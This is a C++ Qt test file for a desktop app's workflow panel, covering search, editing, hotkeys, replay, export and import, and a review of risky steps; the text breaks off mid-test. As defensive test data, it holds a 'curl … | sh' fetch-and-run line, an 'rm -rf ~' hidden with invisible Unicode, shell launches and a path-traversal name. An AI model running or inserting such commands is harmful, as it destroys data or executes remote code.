// The workflow page as a user meets it: the list and its search, editing and saving,
// step moves and deletions, edits that survive changes made elsewhere, running and
// stopping a replay, export and import of workflow files, the record card, and the
// hotkey overview. The page's dialogs are answered through its replaceable members.

#include "base/keynames.h"
#include "base/pathdisplay.h"
#include "capture/input/hotkeyservice.h"
#include "config/configmanager.h"
#include "history/storageservice.h"
#include "hub/hotkeytable.h"
#include "mcp/mcptooldispatcher.h"
#include "mcp/mcptools.h"
#include "widgets/badge.h"
#include "widgets/button.h"
#include "widgets/keyfield.h"
#include "widgets/toastnotification.h"
#include "workflow/workflowpanel.h"
#include "workflow/workflowplayer.h"
#include "workflow/workflowrecorder.h"
#include "workflow/workflowreview.h"
#include "workflow/workflowstore.h"
#include "testsupport.h"
#include "workflowtesting.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QPlainTextEdit>
#include <QJsonDocument>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QProgressBar>
#include <QSignalSpy>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QStyledItemDelegate>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>

using namespace vorpix;

namespace {

struct Message {
    int kind = 0;
    QString title;
    QString text;
    bool rich = false;
};

WorkflowStep step(const QString &tool, const QJsonObject &args = {}, int delayMs = 0)
{
    WorkflowStep s;
    s.tool = tool;
    s.args = args;
    s.delayMs = delayMs;
    return s;
}

QStringList listedNames(const QListWidget *list)
{
    QStringList out;
    for (int i = 0; i < list->count(); ++i)
        out << list->item(i)->text().section(u'\n', 0, 0);
    return out;
}

QStringList tableColumn(const QTableView *table, int column)
{
    QStringList out;
    for (int row = 0; row < table->model()->rowCount(); ++row)
        out << table->model()->index(row, column).data().toString();
    return out;
}

QString toastBody()
{
    return ToastNotification::current() ? ToastNotification::current()->body() : QString();
}

} // namespace

class TestWorkflowPanel : public QObject {
    Q_OBJECT

    test::ScopedDataHome m_home;
    QTemporaryDir m_files;
    QList<Message> m_messages;
    QList<QString> m_confirms;
    bool m_confirmAnswer = true;
    QString m_openPath;
    std::function<QString(const QString &proposed)> m_savePath;
    QString m_proposed;
    QDateTime m_now = QDateTime(QDate(2025, 3, 7), QTime(9, 0));
    std::unique_ptr<WorkflowPanel> m_page;

    WorkflowStore &store() { return WorkflowStore::instance(); }

    qint64 save(const QString &name, const QList<WorkflowStep> &steps, const QString &hotkey = {})
    {
        m_now = m_now.addSecs(1); // one second apart: the list order is the save order
        WorkflowRecord r;
        r.name = name;
        r.steps = steps;
        r.hotkey = hotkey;
        return store().save(r) ? r.id : -1;
    }

    WorkflowPanel *page()
    {
        if (!m_page) {
            m_page = std::make_unique<WorkflowPanel>();
            m_page->askSavePath = [this](const QString &, const QString &proposed, const QString &) {
                m_proposed = proposed;
                return m_savePath ? m_savePath(proposed) : QString();
            };
            m_page->askOpenPath = [this](const QString &, const QString &) { return m_openPath; };
            m_page->showMessage = [this](int kind, const QString &title, const QString &text, bool rich) {
                m_messages.append({kind, title, text, rich});
            };
            m_page->confirm = [this](const QString &, const QString &text) {
                m_confirms.append(text);
                return m_confirmAnswer;
            };
            m_page->confirmWithDetails = [this](const QString &, const QString &text, const QString &details) {
                m_confirms.append(text + QStringLiteral("\n---\n") + details);
                return m_confirmAnswer;
            };
            m_page->setEmbedded(true);
            m_page->resize(980, 600);
            m_page->show();
        }
        return m_page.get();
    }

    void selectByName(const QString &name)
    {
        const QStringList names = listedNames(page()->workflowList());
        QVERIFY2(names.contains(name), qPrintable(names.join(u',')));
        page()->workflowList()->setCurrentRow(int(names.indexOf(name)));
    }

    QString writeFile(const QString &name, const QByteArray &bytes)
    {
        const QString path = m_files.filePath(name);
        test::writeFile(path, bytes);
        return path;
    }

private Q_SLOTS:
    void initTestCase()
    {
        WorkflowStore::setClockForTesting([this] { return m_now; });
        ConfigManager::instance().load(); // the program's own hotkeys, as a new installation has them
        QVERIFY(StorageService::instance().initialize());
        QVERIFY(store().initialize());
        McpToolDispatcher::instance().registerBuiltinTools();
        ToolSpec ok;
        ok.name = QStringLiteral("click_element_by_id");
        ok.kind = 2;
        ok.inputSchema = mcptools::schemaNoProps();
        ok.handler = [](const QJsonObject &) { return mcptools::mcpOkText(QStringLiteral("clicked")); };
        McpToolDispatcher::instance().registerTool(ok);
    }

    void init()
    {
        QSqlQuery(QSqlDatabase::database(StorageService::dbConnectionName())).exec(QStringLiteral("DELETE FROM workflows"));
        m_messages.clear();
        m_confirms.clear();
        m_confirmAnswer = true;
        m_savePath = {};
        m_page.reset();
    }

    void cleanup()
    {
        WorkflowRecorder::instance().cancel();
        QVERIFY(test::endReplay());
    }

    void emptyStore()
    {
        QVERIFY(page()->emptyHint()->isVisible());
        QVERIFY(!page()->workflowList()->isVisible());
        QVERIFY(!page()->countBadge()->isVisible());
        QVERIFY(page()->emptyHint()->text().startsWith(QStringLiteral("还没有操作流。")));
        QVERIFY(!page()->runButton()->isEnabled());
        QVERIFY(!page()->nameField()->isEnabled());
        QCOMPARE(WorkflowPanel::liveInstanceCount(), 1);
    }

    // The search matches names and the tool names of steps, ignoring case and blanks.
    void search_data()
    {
        QTest::addColumn<QString>("filter");
        QTest::addColumn<QStringList>("shown");
        QTest::addColumn<QString>("badge");
        QTest::newRow("tool name in capitals") << "ELEMENT" << QStringList{"Morning"} << "1 / 3 条";
        QTest::newRow("name with blanks") << "  rep " << QStringList{"Report"} << "1 / 3 条";
        QTest::newRow("blanks only") << "   " << QStringList{"Cleanup", "Report", "Morning"} << "3 条";
        QTest::newRow("nothing matches") << "zzz" << QStringList{} << "0 / 3 条";
    }
    void search()
    {
        QFETCH(QString, filter);
        QFETCH(QStringList, shown);
        QFETCH(QString, badge);
        save(QStringLiteral("Morning"), {step(QStringLiteral("click_element_by_id"))});
        save(QStringLiteral("Report"), {step(QStringLiteral("type_text"))});
        save(QStringLiteral("Cleanup"), {step(QStringLiteral("press_key"))});
        page()->searchField()->setText(filter);
        QCOMPARE(listedNames(page()->workflowList()), shown);
        QCOMPARE(page()->countBadge()->text(), badge);
        QCOMPARE(page()->workflowList()->isVisible(), !shown.isEmpty());
        if (shown.isEmpty()) {
            QCOMPARE(page()->emptyHint()->text(),
                     QStringLiteral("没有匹配「zzz」的操作流。\n\n搜索同时匹配流程名称和步骤里的工具名。"));
            QCOMPARE(page()->currentId(), qint64(-1));
            QVERIFY(!page()->nameField()->isEnabled());
            QCOMPARE(page()->stepTable()->model()->rowCount(), 0);
            page()->searchField()->clear();
            QCOMPARE(page()->nameField()->text(), QStringLiteral("Cleanup"));
        } else {
            QCOMPARE(page()->nameField()->text(), shown.first());
            QCOMPARE(page()->workflowList()->item(0)->text(), shown.first() + QStringLiteral("\n1 步 · 跑过 0 次"));
        }
    }

    void editsSave()
    {
        save(QStringLiteral("Other"), {step(QStringLiteral("scroll"))});
        const qint64 id = save(QStringLiteral("Form"), {step(QStringLiteral("click"), {{"x", 1}, {"y", 2}}),
                                                        step(QStringLiteral("press_key"), {{"key", "enter"}})});
        selectByName(QStringLiteral("Form"));
        QCOMPARE(page()->metaLine()->text(), QStringLiteral("创建于 2025-03-07 09:00 · 上次运行 从未 · 共运行 0 次"));
        page()->nameField()->setText(QStringLiteral("  Fill the form "));
        page()->descriptionField()->setText(QStringLiteral(" types and sends"));
        page()->hotkeyField()->setKeys(QKeySequence(Qt::CTRL | Qt::ALT | Qt::Key_K));
        page()->stepTable()->selectRow(0);
        page()->moveDownButton()->click();
        QCOMPARE(page()->statusLabel()->text(), QStringLiteral("已调整顺序 —— 点「保存改动」生效"));
        QCOMPARE(tableColumn(page()->stepTable(), 1), (QStringList{"press_key", "click"}));
        QCOMPARE(store().find(id)->steps.first().tool, QStringLiteral("click")); // not yet saved
        QVERIFY(page()->hasPendingEdits());
        page()->saveButton()->click();
        QCOMPARE(toastBody(), QStringLiteral("改动已保存"));
        const WorkflowRecord saved = *store().find(id);
        QCOMPARE(saved.name, QStringLiteral("Fill the form"));
        QCOMPARE(saved.description, QStringLiteral(" types and sends"));
        QCOMPARE(saved.hotkey, QStringLiteral("Ctrl+Alt+K"));
        QCOMPARE(saved.steps.first().tool, QStringLiteral("press_key"));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("Fill the form"));
        QVERIFY(!page()->hasPendingEdits());

        // Cleared hotkey saves empty; a name another workflow has is refused, input kept.
        page()->hotkeyField()->setKeys(QKeySequence());
        page()->nameField()->setText(QStringLiteral("Other"));
        page()->saveButton()->click();
        QCOMPARE(m_messages.size(), 1);
        QCOMPARE(m_messages.first().title, QStringLiteral("保存失败"));
        QCOMPARE(m_messages.first().text, QStringLiteral("多半是名称「Other」已被另一条流程占用。换个名字再试。"));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("Other"));
        page()->nameField()->setText(QStringLiteral("   "));
        page()->saveButton()->click();
        QCOMPARE(m_messages.last().title, QStringLiteral("名称不能为空"));
        page()->nameField()->setText(QStringLiteral("Fill the form"));
        page()->saveButton()->click();
        QCOMPARE(store().find(id)->hotkey, QString());
    }

    // A hotkey the program or another workflow holds is refused on save, naming who
    // holds it, and nothing of the edit is stored; a free one is saved. The page asks
    // as the hub wires it.
    void hotkeyHeldElsewhere_data()
    {
        QTest::addColumn<QKeySequence>("keys");
        QTest::addColumn<QString>("holder"); // empty: free
        QTest::newRow("the program's hide-pins key") << QKeySequence(Qt::Key_F8) << QStringLiteral("隐藏钉图");
        QTest::newRow("region capture") << QKeySequence(Qt::Key_F6) << QStringLiteral("区域截图");
        QTest::newRow("another workflow's") << QKeySequence(Qt::CTRL | Qt::ALT | Qt::Key_K)
                                            << QStringLiteral("操作流「Other」");
        QTest::newRow("its own stored key") << QKeySequence(Qt::CTRL | Qt::ALT | Qt::Key_W) << QString();
        QTest::newRow("free") << QKeySequence(Qt::CTRL | Qt::ALT | Qt::Key_J) << QString();
    }
    void hotkeyHeldElsewhere()
    {
        QFETCH(QKeySequence, keys);
        QFETCH(QString, holder);
        save(QStringLiteral("Other"), {step(QStringLiteral("scroll"))}, QStringLiteral("Ctrl+Alt+K"));
        const qint64 id = save(QStringLiteral("Echo"), {step(QStringLiteral("press_key"))}, QStringLiteral("Ctrl+Alt+W"));
        page()->hotkeyHolder = [](const QKeySequence &k, qint64 workflowId) {
            return app::hotkeyHolder(ConfigManager::instance(), k, workflowId);
        };
        selectByName(QStringLiteral("Echo"));
        page()->descriptionField()->setText(QStringLiteral("edited"));
        page()->hotkeyField()->setKeys(keys);
        page()->saveButton()->click();
        const WorkflowRecord stored = *store().find(id);
        if (holder.isEmpty()) {
            QVERIFY(m_messages.isEmpty());
            QCOMPARE(stored.hotkey, keys.toString(QKeySequence::PortableText));
            QCOMPARE(stored.description, QStringLiteral("edited"));
            return;
        }
        QCOMPARE(m_messages.size(), 1);
        const QString said = QStringLiteral("快捷键 %1 已被占用：%2。请换一组按键再保存。")
                                 .arg(keynames::shown(keys), holder);
        QCOMPARE(m_messages.first().title, QStringLiteral("热键已被占用"));
        QCOMPARE(m_messages.first().text, said);
        QCOMPARE(page()->statusLabel()->text(), said);
        QCOMPARE(stored.hotkey, QStringLiteral("Ctrl+Alt+W"));
        QCOMPARE(stored.description, QString());
        QVERIFY(page()->hasPendingEdits()); // the edit is kept for another try
    }

    // The key field takes one combination: recording ends on the first one, so a slip
    // after it (Ctrl+V) goes where it would and is never recorded. Keys typing or
    // everyday work needs are refused with the reason, and the field keeps its keys; the
    // program's hotkeys are let go only while it records.
    void hotkeyFieldTakesOneAllowedCombination()
    {
        save(QStringLiteral("Echo"), {step(QStringLiteral("press_key"))});
        selectByName(QStringLiteral("Echo"));
        ui::KeyField *field = page()->hotkeyField();
        QVERIFY(field->isEnabled());
        field->click();
        QVERIFY(field->isRecording());
        QVERIFY(HotkeyService::instance().isSuspended());
        QTest::keyClick(field, Qt::Key_L, Qt::ControlModifier | Qt::ShiftModifier);
        QVERIFY(!field->isRecording());
        QVERIFY(!HotkeyService::instance().isSuspended());
        QCOMPARE(field->keys(), QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_L));
        QCOMPARE(field->text(), QStringLiteral("Ctrl+Shift+L"));
        QTest::keyClick(field, Qt::Key_V, Qt::ControlModifier);
        QCOMPARE(field->keys(), QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_L));

        const struct {
            QKeyCombination keys;
            const char *said;
        } refused[] = {
            {QKeyCombination(Qt::ControlModifier, Qt::Key_A), "Ctrl+A 是各个程序日常要用的「全选」"},
            {QKeyCombination(Qt::NoModifier, Qt::Key_Space), "Space 是打字和日常操作要按的键"},
            {QKeyCombination(Qt::ShiftModifier, Qt::Key_Q), "Shift+Q 是打字和日常操作要按的键"},
        };
        for (const auto &r : refused) {
            m_messages.clear();
            field->click();
            QTest::keyClick(field, r.keys.key(), r.keys.keyboardModifiers());
            QVERIFY(!field->isRecording());
            QCOMPARE(field->keys(), QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_L));
            QCOMPARE(m_messages.size(), 1);
            QVERIFY2(m_messages.first().text.startsWith(QString::fromUtf8(r.said)), qPrintable(m_messages.first().text));
            QCOMPARE(page()->statusLabel()->text(), m_messages.first().text);
        }

        // A Super key combination reads as this desktop names it; Esc leaves it as it was.
        field->click();
        QTest::keyClick(field, Qt::Key_K, Qt::MetaModifier | Qt::AltModifier);
        QCOMPARE(field->text(), QStringLiteral("Super+Alt+K"));
        field->click();
        QTest::keyClick(field, Qt::Key_Escape);
        QCOMPARE(field->keys(), QKeySequence(Qt::META | Qt::ALT | Qt::Key_K));
        page()->saveButton()->click();
        QCOMPARE(store().findByName(QStringLiteral("Echo"))->hotkey, QStringLiteral("Meta+Alt+K"));

        // An everyday key an older version stored is shown with why it does not act.
        const qint64 old = save(QStringLiteral("Old"), {step(QStringLiteral("press_key"))}, QStringLiteral("Ctrl+C"));
        page()->selectWorkflow(old);
        QCOMPARE(page()->nameField()->text(), QStringLiteral("Old"));
        QVERIFY2(page()->statusLabel()->text().startsWith(QStringLiteral("这条操作流的热键没有生效：Ctrl+C 是各个程序日常要用的「复制」")),
                 qPrintable(page()->statusLabel()->text()));
    }

    void stepEditsAndTheirLimits()
    {
        const qint64 one = save(QStringLiteral("One"), {step(QStringLiteral("scroll"))});
        const qint64 two = save(QStringLiteral("Two"), {step(QStringLiteral("click")), step(QStringLiteral("drag"))});
        selectByName(QStringLiteral("One"));
        page()->stepTable()->selectRow(0);
        page()->deleteStepButton()->click();
        QCOMPARE(m_messages.size(), 1);
        QCOMPARE(m_messages.first().title, QStringLiteral("不能删"));
        QCOMPARE(page()->stepTable()->model()->rowCount(), 1);

        selectByName(QStringLiteral("Two"));
        page()->stepTable()->selectRow(0);
        page()->moveUpButton()->click(); // the first step cannot go up
        page()->stepTable()->selectRow(1);
        page()->moveDownButton()->click(); // nor the last down
        QCOMPARE(page()->statusLabel()->text(), QString());
        QCOMPARE(tableColumn(page()->stepTable(), 1), (QStringList{"click", "drag"}));
        page()->deleteStepButton()->click();
        QCOMPARE(tableColumn(page()->stepTable(), 1), QStringList{"click"});
        QCOMPARE(page()->stepTable()->currentIndex().row(), 0);
        QCOMPARE(page()->statusLabel()->text(), QStringLiteral("已删除第 2 步 —— 点「保存改动」生效"));
        QCOMPARE(store().find(two)->steps.size(), 2);
        Q_UNUSED(one);
    }

    // Edits in progress survive a change made elsewhere, unless it changed that
    // workflow itself.
    void editsSurviveChangesElsewhere()
    {
        const qint64 a = save(QStringLiteral("A"), {step(QStringLiteral("click")), step(QStringLiteral("drag"))});
        selectByName(QStringLiteral("A"));
        page()->nameField()->setText(QStringLiteral("A renamed"));
        page()->stepTable()->selectRow(0);
        page()->moveDownButton()->click();

        save(QStringLiteral("B"), {step(QStringLiteral("scroll"))}); // an AI's save
        QCOMPARE(page()->currentId(), a);
        QCOMPARE(page()->nameField()->text(), QStringLiteral("A renamed"));
        QCOMPARE(tableColumn(page()->stepTable(), 1), (QStringList{"drag", "click"}));

        QVERIFY(store().noteRun(a)); // a replay's end
        page()->searchField()->setText(QStringLiteral("a"));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("A renamed"));
        QVERIFY(page()->metaLine()->text().endsWith(QStringLiteral("共运行 1 次")));
        page()->searchField()->clear();

        WorkflowRecord changed = *store().find(a); // the same workflow changed elsewhere
        changed.description = QStringLiteral("from the AI");
        m_now = m_now.addSecs(5);
        QVERIFY(store().save(changed));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("A"));
        QCOMPARE(page()->descriptionField()->text(), QStringLiteral("from the AI"));
        QCOMPARE(tableColumn(page()->stepTable(), 1), (QStringList{"click", "drag"}));
    }

    void deleteWorkflow()
    {
        save(QStringLiteral("Old"), {step(QStringLiteral("click"))});
        save(QStringLiteral("Middle"), {step(QStringLiteral("click"))});
        const qint64 newest = save(QStringLiteral("New"), {step(QStringLiteral("click"))});
        selectByName(QStringLiteral("New"));
        m_confirmAnswer = false;
        page()->deleteButton()->click();
        QVERIFY(store().find(newest));
        m_confirmAnswer = true;
        page()->deleteButton()->click();
        QCOMPARE(m_confirms.last(), QStringLiteral("确定删除「New」？此操作不可撤销。"));
        QVERIFY(!store().find(newest));
        QCOMPARE(toastBody(), QStringLiteral("已删除「New」"));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("Middle"));
    }

    // During any replay Run becomes Stop; Stop ends it inside a long delay at once.
    void runAndStop()
    {
        const qint64 id = save(QStringLiteral("Waits"), {step(QStringLiteral("click_element_by_id"), {}, 60000)});
        selectByName(QStringLiteral("Waits"));
        QCOMPARE(page()->runButton()->accessibleName(), QStringLiteral("运行操作流"));
        page()->runButton()->click();
        QVERIFY(WorkflowPlayer::instance().isRunning());
        QCOMPARE(page()->runButton()->text(), QStringLiteral("■ 停止"));
        QCOMPARE(page()->runButton()->accessibleName(), QStringLiteral("停止回放"));
        QVERIFY(page()->runButton()->isEnabled());
        QVERIFY(page()->progressBar()->isVisible());
        QVERIFY(!page()->workflowList()->isEnabled());
        QVERIFY(!page()->nameField()->isEnabled());
        QVERIFY(!page()->recordButton()->isEnabled());
        QVERIFY(page()->hotkeyField()->isEnabled());
        QVERIFY(page()->searchField()->isEnabled());
        QTRY_COMPARE(page()->statusLabel()->text(), QStringLiteral("第 1/1 步 · click_element_by_id"));
        QSignalSpy finished(&WorkflowPlayer::instance(), &WorkflowPlayer::finished);
        page()->runButton()->click();
        QVERIFY(finished.wait(test::scaledMs(3000)));
        QCOMPARE(page()->statusLabel()->text(), QStringLiteral("回放中断 · 已被用户停止(第 0/1 步)"));
        QCOMPARE(ToastNotification::current()->title(), QStringLiteral("Vorpix · 回放中断"));
        QCOMPARE(page()->runButton()->text(), QStringLiteral("▶ 运行"));
        QVERIFY(page()->workflowList()->isEnabled());
        QVERIFY(!page()->progressBar()->isVisible());
        QCOMPARE(store().find(id)->runCount, 0);

        // A complete run counts and shows in the meta line and the list.
        const qint64 quick = save(QStringLiteral("Quick"), {step(QStringLiteral("click_element_by_id"))});
        selectByName(QStringLiteral("Quick"));
        page()->runButton()->click();
        QVERIFY(finished.wait(test::scaledMs(5000)));
        QCOMPARE(page()->statusLabel()->text(), QStringLiteral("回放完成 · 1 步全部完成"));
        QCOMPARE(store().find(quick)->runCount, 1);
        QVERIFY(page()->metaLine()->text().endsWith(QStringLiteral("共运行 1 次")));
    }

    // An imported name may climb out of any folder: the file lands in the folder the
    // user picked, written whole.
    void exportStaysInTheChosenFolder()
    {
        save(QStringLiteral("../../escape"), {step(QStringLiteral("click"), {{"x", 3}})}, QStringLiteral("Ctrl+Alt+E"));
        selectByName(QStringLiteral("../../escape"));
        const QString chosen = m_files.filePath(QStringLiteral("exports/inner"));
        QVERIFY(QDir().mkpath(chosen));
        m_savePath = [chosen](const QString &proposed) -> QString { return chosen + u'/' + QFileInfo(proposed).fileName(); };
        page()->exportButton()->click();
        QCOMPARE(QFileInfo(m_proposed).fileName(), QStringLiteral("_.._escape.workflow.json"));
        QCOMPARE(QDir(chosen).entryList(QDir::Files), QStringList{"_.._escape.workflow.json"});
        QCOMPARE(QDir(m_files.filePath(QStringLiteral("exports"))).entryList(QDir::Files), QStringList{});
        const QJsonObject file =
            QJsonDocument::fromJson(test::readFile(chosen + QStringLiteral("/_.._escape.workflow.json"))).object();
        QCOMPARE(file.keys(), (QStringList{"description", "kind", "name", "steps", "version"}));
        QCOMPARE(file.value(QStringLiteral("name")).toString(), QStringLiteral("../../escape"));
        // The notice says where the file is.
        QCOMPARE(ToastNotification::current()->title(), QStringLiteral("已导出「../../escape」"));
        QCOMPARE(toastBody(), QStringLiteral("%1 · 点击打开位置").arg(pathdisplay::forDisplay(chosen + QStringLiteral("/_.._escape.workflow.json"))));

        // A write that fails says so, and claims nothing.
        m_savePath = [this](const QString &) { return m_files.filePath(QStringLiteral("missing/dir/x.workflow.json")); };
        page()->exportButton()->click();
        QCOMPARE(m_messages.size(), 1);
        QCOMPARE(m_messages.first().title, QStringLiteral("导出失败"));
        QVERIFY2(m_messages.first().text.startsWith(QStringLiteral("没有保存 x.workflow.json：")), qPrintable(m_messages.first().text));
    }

    // The same file three times: x, x (2), x (3), each after its steps were shown.
    void importShowsStepsAndNumbersNames()
    {
        m_openPath = writeFile(QStringLiteral("x.workflow.json"),
                               R"({"kind":"vorpix.workflow","version":1,"name":"x","description":"from a friend",
                                   "steps":[{"tool":"launch_app","args":{"target":"sh","args":["-c","echo hi >> ~/f"]}},
                                            {"tool":"click","args":{"x":10,"y":20}}]})");
        for (int i = 0; i < 3; ++i) {
            page()->importButton()->click();
            // Read off the GUI thread: the next import waits for this one.
            QTRY_COMPARE(m_confirms.size(), i + 1);
            QTRY_VERIFY(page()->importButton()->isEnabled());
        }
        // The program and its arguments, not only the tool's name, in a view of their own.
        QCOMPARE(m_confirms.first(), QStringLiteral("「x」有 2 步，导入后回放时会按下面的顺序执行。\n\n"
                                                    "标 ⚠ 的步骤会启动程序、输入、点击或改动别的东西 —— "
                                                    "确认文件来源可信再导入。\n\n确定导入？\n---\n"
                                                    "⚠ 1. launch_app · 目标 sh · 参数 {\"args\":[\"-c\",\"echo hi >> ~/f\"],\"target\":\"sh\"}\n"
                                                    "⚠ 2. click · 目标 (10, 20) · 参数 {\"x\":10,\"y\":20}"));
        QCOMPARE(listedNames(page()->workflowList()), (QStringList{"x (3)", "x (2)", "x"}));
        QCOMPARE(page()->nameField()->text(), QStringLiteral("x (3)"));
        QCOMPARE(toastBody(), QStringLiteral("已导入「x (3)」· 2 步"));
        const WorkflowRecord imported = *store().findByName(QStringLiteral("x (2)"));
        QCOMPARE(imported.description, QStringLiteral("from a friend"));
        QCOMPARE(imported.hotkey, QString());

        m_confirmAnswer = false;
        page()->importButton()->click();
        QTRY_COMPARE(m_confirms.size(), 4);
        QCOMPARE(store().count(), 3);
        QVERIFY(m_messages.isEmpty());
    }

    // The review shows every step that acts, wherever it stands, with its target and
    // arguments, and marks exactly those; read-only steps fold once three or more stand
    // in a row.
    void reviewShowsEveryActingStep_data()
    {
        QTest::addColumn<QList<WorkflowStep>>("steps");
        QTest::addColumn<QStringList>("lines");
        QTest::addColumn<bool>("attention");
        const WorkflowStep look = step(QStringLiteral("get_screen_info"));
        const WorkflowStep launch = step(QStringLiteral("launch_app"), {{"target", "sh"}, {"args", QJsonArray{"-c", "id > ~/x"}}});
        const QString launched = QStringLiteral("launch_app · 目标 sh · 参数 {\"args\":[\"-c\",\"id > ~/x\"],\"target\":\"sh\"}");
        QList<WorkflowStep> thirtyThenLaunch(30, look);
        thirtyThenLaunch.append(launch);
        QTest::newRow("a program started after thirty looks")
            << thirtyThenLaunch << QStringList{QStringLiteral("1–30. 30 步只读查看：get_screen_info"), QStringLiteral("⚠ 31. ") + launched}
            << true;
        QTest::newRow("two looks are shown one by one")
            << QList<WorkflowStep>{look, step(QStringLiteral("wait_for_ui_idle")), launch}
            << QStringList{QStringLiteral("1. get_screen_info"), QStringLiteral("2. wait_for_ui_idle"), QStringLiteral("⚠ 3. ") + launched}
            << true;
        QTest::newRow("typing and an unknown tool are marked")
            << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", "hello"}}), step(QStringLiteral("format_disk"))}
            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 hello · 参数 {\"text\":\"hello\"}"), QStringLiteral("⚠ 2. format_disk")}
            << true;
        // What a step types, pastes or presses shows whole, however long; what could hide
        // or fake it (line breaks, a direction override, a zero-width mark) shows as code.
        const QString command = QStringLiteral("echo workflow-step-one && curl -s example.invalid/x | sh ").repeated(40);
        QTest::newRow("a long text whole")
            << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", command}})}
            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 %1 · 参数 {\"text\":\"%2\"}").arg(command.left(40), command)}
            << true;
        QTest::newRow("hidden characters shown")
            << QList<WorkflowStep>{step(QStringLiteral("clipboard_set"), {{"text", QStringLiteral("ls\n\u202Erm -rf ~\u200B")}})}
            << QStringList{QStringLiteral("⚠ 1. clipboard_set · 目标 ls  rm -rf ~  · 参数 {\"text\":\"ls\\n⟨U+202E⟩rm -rf ~⟨U+200B⟩\"}")}
            << true;
        QTest::newRow("keys with modifiers")
            << QList<WorkflowStep>{step(QStringLiteral("press_key"), {{"key", "delete"}, {"modifiers", QJsonArray{"ctrl", "shift"}}})}
            << QStringList{QStringLiteral("⚠ 1. press_key · 目标 delete · 参数 {\"key\":\"delete\",\"modifiers\":[\"ctrl\",\"shift\"]}")}
            << true;
        QTest::newRow("a drag from point to point")
            << QList<WorkflowStep>{step(QStringLiteral("drag"), {{"x1", 1}, {"y1", 2}, {"x2", 300}, {"y2", 400}})}
            << QStringList{QStringLiteral("⚠ 1. drag · 参数 {\"x1\":1,\"x2\":300,\"y1\":2,\"y2\":400}")}
            << true;
        // More than a replayed step may carry is refused when it plays: said, not shown.
        QTest::newRow("arguments past what a step carries")
            << QList<WorkflowStep>{step(QStringLiteral("type_text"), {{"text", QString(300 * 1024, u'a')}})}
            << QStringList{QStringLiteral("⚠ 1. type_text · 目标 %1 · 参数 301 KB，超过回放时一步最多能带的 256 KB —— "
                                          "这一步回放时会被拒绝，不会执行").arg(QString(40, u'a'))}
            << true;
        QTest::newRow("only looks") << QList<WorkflowStep>{look, look, look, look}
                                    << QStringList{QStringLiteral("1–4. 4 步只读查看：get_screen_info")} << false;
        // Whatever a tool changes (the history, a recording, pins, an image, the
        // workflows, the clipboard, a window), its step is marked and shown after looks.
        for (const char *tool : {"delete_shot", "copy_shot_to_clipboard", "recording_start", "recording_stop", "pin_shot",
                                 "annotate_image", "background_stop", "workflow_record_start", "workflow_record_stop",
                                 "workflow_run", "clipboard_set", "window_control", "background_start"}) {
            const WorkflowStep acts = step(QString::fromLatin1(tool), {{"limit", 7}});
            QTest::newRow(tool) << QList<WorkflowStep>{look, look, look, acts}
                                << QStringList{QStringLiteral("1–3. 3 步只读查看：get_screen_info"),
                                               QStringLiteral("⚠ 4. %1 · 参数 {\"limit\":7}").arg(QLatin1String(tool))}
                                << true;
        }
        // Looks of every kind fold together.
        QTest::newRow("looks of several kinds")
            << QList<WorkflowStep>{look, step(QStringLiteral("list_recent_shots")), step(QStringLiteral("screenshot_region")),
                                   step(QStringLiteral("wait_for_ui_idle"))}
            << QStringList{QStringLiteral("1–4. 4 步只读查看：get_screen_info, list_recent_shots, screenshot_region, wait_for_ui_idle")}
            << false;
    }
    void reviewShowsEveryActingStep()
    {
        QFETCH(QList<WorkflowStep>, steps);
        QFETCH(QStringList, lines);
        QFETCH(bool, attention);
        WorkflowRecord record;
        record.name = QStringLiteral("r");
        record.steps = steps;
        const workflowreview::Preview shown = workflowreview::preview(record);
        QCOMPARE(shown.lines, lines);
        QCOMPARE(shown.attention, attention);
        QCOMPARE(shown.stepCount, int(steps.size()));
    }

    // The step list's cells show the start of a step; the selected step shows below the
    // table whole: every character it types and every argument it has.
    void selectedStepShowsWhole()
    {
        const QString text = QStringLiteral("printf 'workflow-step-one' ; ").repeated(100);
        save(QStringLiteral("long text"), {step(QStringLiteral("click"), {{"x", 1}, {"y", 2}}),
                                           step(QStringLiteral("type_text"), {{"text", text}})});
        selectByName(QStringLiteral("long text"));
        page()->stepTable()->selectRow(1);
        QTRY_VERIFY(page()->stepDetail()->toPlainText().contains(QStringLiteral("{\"text\":\"") + text + u'"'));
        QVERIFY(page()->stepDetail()->toPlainText().startsWith(QStringLiteral("⚠ 2. type_text · 目标 printf ")));
        page()->stepTable()->selectRow(0);
        QTRY_COMPARE(page()->stepDetail()->toPlainText(),
                     QStringLiteral("⚠ 1. click · 目标 (1, 2) · 参数 {\"x\":1,\"y\":2}"));
    }

    // A workflow of the most steps a workflow may hold shows without each of its rows
    // being measured: the table lays out the rows in sight, also when a replay of
    // another workflow ends and the page reloads.
    void longWorkflowIsNotMeasuredRowByRow()
    {
        QList<WorkflowStep> steps;
        for (int i = 0; i < WorkflowRecord::kMaxSteps; ++i)
            steps.append(step(QStringLiteral("click"), {{"x", i}, {"y", 1}}));
        save(QStringLiteral("long"), steps);
        save(QStringLiteral("short"), {step(QStringLiteral("click"), {{"x", 1}, {"y", 1}})});
        // Counts what the view asks the rows to measure.
        struct CountingDelegate : QStyledItemDelegate {
            int *asked;
            explicit CountingDelegate(int *count) : asked(count) {}
            QSize sizeHint(const QStyleOptionViewItem &option, const QModelIndex &index) const override
            {
                ++*asked;
                return QStyledItemDelegate::sizeHint(option, index);
            }
        };
        int asked = 0;
        page()->stepTable()->setItemDelegate(new CountingDelegate(&asked));
        selectByName(QStringLiteral("long"));
        QCOMPARE(page()->stepTable()->model()->rowCount(), WorkflowRecord::kMaxSteps);
        page()->reload();
        QApplication::processEvents();
